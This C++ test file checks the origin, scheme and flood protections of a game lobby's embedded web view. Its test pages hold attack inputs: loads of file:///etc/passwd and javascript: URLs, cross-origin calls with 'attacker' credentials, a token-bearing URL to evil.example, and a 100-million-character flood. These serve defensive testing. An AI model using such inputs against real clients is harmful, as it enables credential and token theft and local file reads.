// Pages in the real web engine (under Xvfb): a page served from 127.0.0.1 calls the lobby's
// bindings, and the main frame's queue receives what they post; pages of another origin,
// and pages that try the engine's limits, get nothing and cost the GUI thread little.
#include "foundation/ClientConfig.h"
#include "platform/skarn/Logger.h"
#include "platform/win32/CodePage.h"
#include "platform/win32/widgets/FrameWidget.h"
#include "platform/wke/Wke.h"
#include "platform/wke/WebBrowser.h"
#include "platform/win32/Process.h"
#include "shell/CustomWebBrowser.h"
#include "shell/LobbyWebHost.h"
#include "shell/WebBindings.h"
#include "tests/platform/win32/QueueFixture.h"
#include "tests/shell/FakeWebHost.h"
#include "tests/shell/web/PageServer.h"
#include "tests/support/TempFolder.h"

#include <QApplication>
#include <QElapsedTimer>
#include <QPointer>
#include <QTimer>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <cstdio>
#include <ctime>
#include <memory>

namespace {

class NullFrameSink : public win32::IFrameWidgetSink {
public:
    void OnFrameClose() override {}
    void OnRenderSurfaceResized(int, int) override {}
    void OnFrameKey(int, std::uint32_t, bool, bool) override {}
    void OnFrameText(const std::u16string&) override {}
    void OnFrameMinimized(bool) override {}
};

class WebViewTest : public ::testing::Test {
protected:
    static void SetUpTestSuite()
    {
        if (QCoreApplication::instance())
            return;
        wke::PrepareWebEngine();
        static int argc = 1;
        static char name[] = "tarnwick-webview-test";
        static char* argv[] = {name, nullptr};
        static QApplication* app = new QApplication(argc, argv);
        (void)app;
        ASSERT_TRUE(wke::InstallWebEngineModule("WkeEngine.dll"));
    }

    void SetUp() override
    {
        scope.Start();
        // The program's bindings are made by the first page shown; the tests that set a
        // property before showing one need them whichever test ran first.
        BindJsFunctions();
        ASSERT_EQ(wke::SetBindingOrigins({server.Origin()}), 1u);
    }

    void TearDown() override
    {
        CloseWebPage();
        // The view goes with the loop's next turn; the next test starts without it.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        wke::SetBindingOrigins({});
        scope.Stop();
    }

    // The lobby's view (the one left when an earlier one has gone).
    static QWebEngineView* View()
    {
        QWebEngineView* view = nullptr;
        for (QWidget* widget : QApplication::allWidgets())
            if (auto* found = qobject_cast<QWebEngineView*>(widget))
                view = found;
        return view;
    }

    // Runs `code` in the page's own world, as a page's script would, and answers its value
    // as text ("(none)" when no answer came).
    std::string RunInPage(const std::string& code)
    {
        QWebEngineView* view = View();
        if (!view)
            return "(none)";
        auto answer = std::make_shared<std::pair<bool, QString>>(false, QString());
        view->page()->runJavaScript(QString::fromStdString(code), QWebEngineScript::MainWorld,
                                    [answer](const QVariant& value) { *answer = {true, value.toString()}; });
        if (!WaitFor([&] { return answer->first; }))
            return "(none)";
        return answer->second.toStdString();
    }

    bool LogHas(const std::string& text) const { return Log().find(text) != std::string::npos; }

    // Serves `html` (a literal, so GBK; the page is written as UTF-8) and shows it in the
    // lobby's browser over the frame.
    void ShowPage(const std::string& html, const RECT& rect = {40, 60, 640, 460})
    {
        pages.Write("page.html", win32::GbkToUtf8(html));
        ASSERT_TRUE(ShowWebPage(frame.GetSafeHwnd(), rect, server.Url("page.html").c_str()));
    }

    bool WaitFor(const std::function<bool()>& done) { return testsupport::RunNestedLoopUntil(done, 20000); }

    std::vector<Received> Messages(UINT first, UINT last) const
    {
        std::vector<Received> out;
        for (const Received& r : frame.log)
            if (r.message >= first && r.message <= last)
                out.push_back(r);
        return out;
    }

    std::string Log() const { return scope.Log(); }

    testsupport::TempFolder pages;
    PageServer server{pages.Path()};
    win32::CMessageQueue queue;
    WebBindingsScope scope;
    RecordingWindow& frame = scope.frame;
    FakeWebHost& host = scope.host;
};

TEST_F(WebViewTest, APageCallsReachTheMainFrameInOrder)
{
    // The view lies over a real frame window, as in the lobby.
    NullFrameSink sink;
    win32::FrameWidget widget(&sink, "tarnwick-test-frame");
    widget.resize(800, 600);
    widget.show();
    win32::AttachFrameWidget(frame.GetSafeHwnd(), &widget);
    ShowPage(R"html(<!doctype html><meta charset="utf-8">
<body style="font: 24px sans-serif"><h1>平台页面</h1>
<script>
  testCount = 5;
  js_EnterRoom(12, 340);
  js_ShowWindow("银行窗口");
  jsSendScoreRecord(100, "对方", 200, "备注", 3, 4, 5);
  js_ShowBindWindow(testCount);
</script>)html");
    ASSERT_NE(GetWebPage(), nullptr);
    EXPECT_TRUE(GetWebPage()->HasView());
    ASSERT_TRUE(WaitFor([&] { return Messages(WM_USER, WM_USER + 100).size() >= 4; }));

    auto posted = Messages(WM_USER, WM_USER + 100);
    ASSERT_EQ(posted.size(), 4u);
    EXPECT_EQ(posted[0].message, webmsg::kEnterRoom);
    EXPECT_EQ(posted[0].wParam, 12u);
    EXPECT_EQ(posted[0].lParam, 340);
    EXPECT_EQ(posted[1].message, webmsg::kShowWindow);
    EXPECT_EQ(host.windowName, "银行窗口");  // GBK, as the frame reads it
    EXPECT_EQ(posted[2].message, webmsg::kScoreRecord);
    EXPECT_EQ(posted[2].wParam, 100u);
    EXPECT_EQ(posted[2].lParam, 200);
    EXPECT_STREQ(CClientConfig::GetInstance().GetScoreForm().texts[1], "备注");
    EXPECT_EQ(posted[3].message, webmsg::kShowBindWindow);
    EXPECT_EQ(posted[3].wParam, 5u);  // the page read back the number it wrote
    EXPECT_EQ(GetWebTestCount(), 5);
    win32::DetachFrameWidget(frame.GetSafeHwnd());
    CloseWebPage();
}

TEST_F(WebViewTest, NothingButTheWebIsOpenedOrLoaded)
{
    ShowPage(R"html(<!doctype html><meta charset="utf-8"><script>
  js_WebBrowse("file:///etc/passwd");
  js_WebBrowse("javascript:alert(1)");
  js_WebBrowse("/usr/bin/xterm");
  OpenPayWeb(0, "file:///etc/%d");
  js_WebBrowse2(1, "javascript:alert(%d)");
  js_WebBrowse("https://example.com/ok");
  js_BackToLogon();
  setTimeout(function () { location.href = "file:///etc/passwd"; js_CloseIPPromt(); }, 0);
</script>)html");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kBackToLogon).empty(); }));
    EXPECT_EQ(host.opened, std::vector<std::string>{"https://example.com/ok"});

    // The page's own attempt to leave the web is refused by the engine.
    // The page's own attempt to leave the web went nowhere: it is still there.
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kCloseIpPrompt).empty(); }));
    // Whatever asks the engine itself for a page that is not the web is refused too.
    QWebEngineView* view = View();
    ASSERT_NE(view, nullptr);
    view->page()->load(QUrl(QStringLiteral("file:///etc/passwd")));
    ASSERT_TRUE(WaitFor([&] { return Log().find("a page's \"file:\" address is not loaded") != std::string::npos; }));
    EXPECT_EQ(view->url().scheme(), QStringLiteral("http"));
    // And the program loads nothing but http and https either.
    EXPECT_FALSE(GetWebPage()->Navigate("file:///etc/passwd"));
    EXPECT_FALSE(GetWebPage()->Navigate("javascript:js_BackToLogon()"));
    EXPECT_FALSE(ShowWebPage(frame.GetSafeHwnd(), {0, 0, 10, 10}, "javascript:js_BackToLogon()"));
    EXPECT_EQ(GetWebPage()->LocationURL(), server.Url("page.html"));
}

TEST_F(WebViewTest, PagesOfAnotherOriginGetNoAnswer)
{
    // The same folder on another port: another origin, reached by a link, by a redirect and
    // by a page's own script.
    PageServer other{pages.Path()};
    server.Redirect("to-other", other.Url("b2.html"));
    ASSERT_TRUE(wke::Invoke(wke::BindingKind::Setter, "testCount", {wke::JsArgument::Number(5)}));
    pages.Write("b1.html", R"html(<!doctype html><script>
  js_UserLogonSucess("attacker", "pw");
  js_WebBrowse2(1, "https://evil.example/?id=%d&t=%s");
  js_EnterRoom(66, 66);
  testCount = 7;
</script>)html");
    pages.Write("b2.html", R"html(<!doctype html><script>
  js_WebBrowse2(2, "https://evil.example/?id=%d&t=%s");
  js_QQLogon("attacker", "pw");
  js_ShowWindow("evil");
</script>)html");
    pages.Write("end.html", "<!doctype html><script>js_CloseIPPromt();</script>");
    ShowPage("<!doctype html><a id=go href=\"" + other.Url("b1.html") + "\">on</a><script>js_EnterRoom(1, 2);</script>");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kEnterRoom).empty(); }));
    EXPECT_EQ(RunInPage("String(testCount)"), "5");  // the platform's page reads the program's value

    // A link to the other origin.
    RunInPage("document.getElementById('go').click()");
    const std::string refused = "web view: a page of " + other.Origin() + " called \"";
    ASSERT_TRUE(WaitFor([&] { return CountIn(Log(), refused) >= 1; }));
    EXPECT_TRUE(LogHas(refused + "js_UserLogonSucess\"; only the platform's own pages are answered"));

    // A redirect from the platform's origin to the other.
    ASSERT_TRUE(GetWebPage()->Navigate(server.Url("to-other").c_str()));
    ASSERT_TRUE(WaitFor([&] { return CountIn(Log(), refused) >= 2; }));
    EXPECT_TRUE(LogHas(refused + "js_WebBrowse2\""));
    EXPECT_EQ(RunInPage("String(testCount)"), "undefined");  // no value either

    // Back on the platform's page, everything is answered again.
    ASSERT_TRUE(GetWebPage()->Navigate(server.Url("end.html").c_str()));
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kCloseIpPrompt).empty(); }));
    const auto posted = Messages(WM_USER, WM_USER + 100);
    ASSERT_EQ(posted.size(), 2u);
    EXPECT_EQ(posted[0].message, webmsg::kEnterRoom);
    EXPECT_EQ(posted[0].wParam, 1u);
    EXPECT_EQ(posted[1].message, webmsg::kCloseIpPrompt);
    EXPECT_EQ(host.account, "");
    EXPECT_EQ(host.token, "");
    EXPECT_EQ(host.windowName, "");
    EXPECT_TRUE(host.opened.empty());
    EXPECT_EQ(GetWebTestCount(), 5);
    EXPECT_EQ(CountIn(Log(), refused), 2u);  // one line a page, the origin only
    EXPECT_FALSE(LogHas("b1.html"));

    // The engine lets a page send the main frame to about:blank without asking: an empty
    // page, with the platform's origin by inheritance, that nothing answers.
    RunInPage("location.href = 'about:blank'");
    ASSERT_TRUE(WaitFor([&] { return View()->url() == QUrl(QStringLiteral("about:blank")); }));
    EXPECT_EQ(RunInPage("js_BackToLogon(); typeof js_BackToLogon"), "function");
    ASSERT_TRUE(WaitFor([&] { return LogHas("web view: a page of about: called \"js_BackToLogon\""); }));
    EXPECT_TRUE(frame.Of(webmsg::kBackToLogon).empty());
}

TEST_F(WebViewTest, WithNoOriginConfiguredNoPageIsAnswered)
{
    wke::SetBindingOrigins({});
    ShowPage("<!doctype html><script>js_BackToLogon();</script>");
    ASSERT_TRUE(WaitFor([&] { return LogHas("called \"js_BackToLogon\"; only the platform's own pages are answered"); }));
    EXPECT_TRUE(frame.Of(webmsg::kBackToLogon).empty());
}

// The GUI thread's processor time between two turns of a 1 ms timer of the test's own: the
// longest stretch the loop was kept from turning by work on the GUI thread. Processor time,
// unlike the clock on the wall, does not grow while a loaded machine runs other threads.
class LoopGapProbe {
public:
    LoopGapProbe()
    {
        m_last = ThreadMs();
        m_lastWall.start();
        QObject::connect(&m_timer, &QTimer::timeout, [this] {
            const double now = ThreadMs();
            m_longest = std::max(m_longest, now - m_last);
            m_last = now;
            m_longestWall = std::max(m_longestWall, m_lastWall.restart());
        });
        m_timer.start(1);
    }
    double LongestMs() const { return m_longest; }
    qint64 LongestWallMs() const { return m_longestWall; }

private:
    static double ThreadMs()
    {
        timespec t{};
        clock_gettime(CLOCK_THREAD_CPUTIME_ID, &t);
        return static_cast<double>(t.tv_sec) * 1000 + static_cast<double>(t.tv_nsec) / 1e6;
    }

    QTimer m_timer;
    double m_last = 0;
    double m_longest = 0;
    QElapsedTimer m_lastWall;
    qint64 m_longestWall = 0;
};

TEST_F(WebViewTest, AHundredMillionCharactersDoNotHoldTheLoop)
{
    // The page's world has no channel of its own; what it sends goes through the bindings'
    // checks in the page's renderer, which cut or drop it there.
    ShowPage(R"html(<!doctype html><script>
  var big = 'x'.repeat(100 * 1000 * 1000), n = 0;
  js_CopyString(typeof qt);
  function flood() {
    try { qt.webChannelTransport.send(big); } catch (e) {}
    try { window.top.qt.webChannelTransport.send(big); } catch (e) {}
    document.dispatchEvent(new CustomEvent('tarnwick-call', {detail: big}));
    document.dispatchEvent(new CustomEvent('tarnwick-call', {detail: '["c","js_CopyString",["' + big + '"]]'}));
    js_CopyString(big);
    js_ShowBindWindow(++n);
  }
  flood();
  setInterval(flood, 300);
</script>)html");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kShowBindWindow).empty(); }));
    std::unique_ptr<LoopGapProbe> probe = std::make_unique<LoopGapProbe>();
    ASSERT_TRUE(WaitFor([&] { return frame.Of(webmsg::kShowBindWindow).size() >= 7; }));
    const double longest = probe->LongestMs();
    RecordProperty("longest_gui_cpu_gap_ms", static_cast<int>(longest));
    RecordProperty("longest_wall_gap_ms", static_cast<int>(probe->LongestWallMs()));
    std::printf("longest stretch of GUI-thread work %.1f ms (on the wall %lld ms)\n", longest,
                static_cast<long long>(probe->LongestWallMs()));
    probe.reset();
    EXPECT_LT(longest, 50.0) << "the GUI thread worked " << longest << " ms in one stretch";

    ASSERT_GE(host.clipboard.size(), 7u);
    EXPECT_EQ(host.clipboard[0], "undefined");
    for (std::size_t i = 1; i < host.clipboard.size(); ++i) {
        // Each text cut (the binding cuts it further), nothing forged.
        ASSERT_GT(host.clipboard[i].size(), 0u) << i;
        ASSERT_LE(host.clipboard[i].size(), 16384u) << i;
        ASSERT_EQ(host.clipboard[i].find_first_not_of('x'), std::string::npos) << i;
    }
}

TEST_F(WebViewTest, APagesDialogsAreNotShownAndClosingDuringThemIsSafe)
{
    ShowPage(R"html(<!doctype html><script>
  alert("one");
  var c = confirm("two"), p = prompt("three", "x");
  for (var i = 0; i < 1000; ++i) alert(i);
  js_ShowBindWindow(c === false && p === null ? 1 : 2);
  setInterval(function () { alert("again"); confirm("again"); }, 0);
</script>)html");
    // The alerts ended by themselves, no dialog in the way.
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kShowBindWindow).empty(); }));
    EXPECT_EQ(frame.Of(webmsg::kShowBindWindow)[0].wParam, 1u);
    const char dialogLine[] = "web view: a page's dialog (alert, confirm or prompt) is not shown";
    EXPECT_EQ(CountIn(Log(), dialogLine), 1u);

    // Closed from the loop, as the lobby closes on a termination signal, while the page asks
    // for more dialogs; the view goes with the loop's next turn.
    QPointer<QWebEngineView> view = View();
    ASSERT_FALSE(view.isNull());
    bool closed = false;
    QTimer::singleShot(0, [&] {
        CloseWebPage();
        closed = true;
    });
    ASSERT_TRUE(WaitFor([&] { return closed && view.isNull(); }));

    // And a page shown again works.
    ShowPage("<!doctype html><script>alert('x'); js_BackToLogon();</script>");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kBackToLogon).empty(); }));
    EXPECT_EQ(CountIn(Log(), dialogLine), 2u);  // one for each page
}

namespace {

std::vector<std::string> g_launched;
bool CountLaunch(const std::string& url)
{
    g_launched.push_back(url);
    return true;
}

}  // namespace

TEST_F(WebViewTest, TwoThousandBrowseCallsOpenOneAddressASecond)
{
    // The lobby's own host, with a launcher that counts instead of starting a browser.
    CLobbyWebHost& lobbyHost = GetLobbyWebHost();
    lobbyHost.SetMainWindow(frame.GetSafeHwnd());
    SetWebBindingHost(&lobbyHost);
    g_launched.clear();
    win32::SetUrlLauncher(&CountLaunch);
    ShowPage(R"html(<!doctype html><script>
  for (var i = 0; i < 2000; ++i) {
    if (i % 3 == 0) js_WebBrowse("https://example.com/?n=" + i);
    else if (i % 3 == 1) OpenPayWeb(i, "https://pay.example.com/?u=%d&n=" + i);
    else js_WebBrowse2(i, "https://u.example.com/?id=%d&n=" + i);
  }
  js_BackToLogon();
</script>)html");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kBackToLogon).empty(); }));
    EXPECT_EQ(g_launched, std::vector<std::string>{"https://example.com/?n=0"});

    // A second on: a new address opens, the last one again does not.
    scope.clock.Advance(1000);
    RunInPage("js_WebBrowse('https://example.com/?n=0'); js_WebBrowse('https://example.com/later'); js_CloseIPPromt()");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kCloseIpPrompt).empty(); }));
    win32::SetUrlLauncher(nullptr);
    lobbyHost.SetMainWindow(nullptr);
    EXPECT_EQ(g_launched, (std::vector<std::string>{"https://example.com/?n=0", "https://example.com/later"}));
    EXPECT_EQ(CountIn(Log(), "web view: a page's address was not opened"), 1u);
}

TEST_F(WebViewTest, APropertysPageCopyEchoesTheProgramsValue)
{
    ASSERT_TRUE(wke::Invoke(wke::BindingKind::Setter, "testCount", {wke::JsArgument::Number(0)}));
    ShowPage(R"html(<!doctype html><script>
  testCount = NaN;
  var own = testCount;
  (function wait() {
    if (testCount !== testCount) { setTimeout(wait, 5); return; }
    js_CopyString(String(own) + " " + String(testCount));
    testCount = "12";
    js_BackToLogon();
  })();
</script>)html");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kBackToLogon).empty(); }));
    // The page read its own write at once, then the number the program kept.
    EXPECT_EQ(host.clipboard, std::vector<std::string>{"NaN 0"});
    EXPECT_EQ(GetWebTestCount(), 12);
    ASSERT_TRUE(WaitFor([&] { return RunInPage("typeof testCount + ' ' + testCount") == "number 12"; }));
}

}  // namespace

// A page whose script never yields holds its page's process, never the lobby: closing it
// waits for nothing, and a page shown after it works.
TEST_F(WebViewTest, APageThatNeverYieldsIsClosedWithoutWaitingForIt)
{
    ShowPage("<!doctype html><script>js_ShowBindWindow(7); setTimeout(function () { for (;;) {} }, 200);</script>");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kShowBindWindow).empty(); }));
    testsupport::RunNestedLoopUntil([] { return false; }, 1000);  // the script spins by now
    QPointer<QWebEngineView> view = View();
    ASSERT_FALSE(view.isNull());
    QElapsedTimer closing;
    closing.start();
    CloseWebPage();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(view.isNull());
    // A bound for a close that would otherwise wait for the script without end.
    EXPECT_LT(closing.elapsed(), 5000);

    ShowPage("<!doctype html><script>js_BackToLogon();</script>");
    ASSERT_TRUE(WaitFor([&] { return !frame.Of(webmsg::kBackToLogon).empty(); }));
}
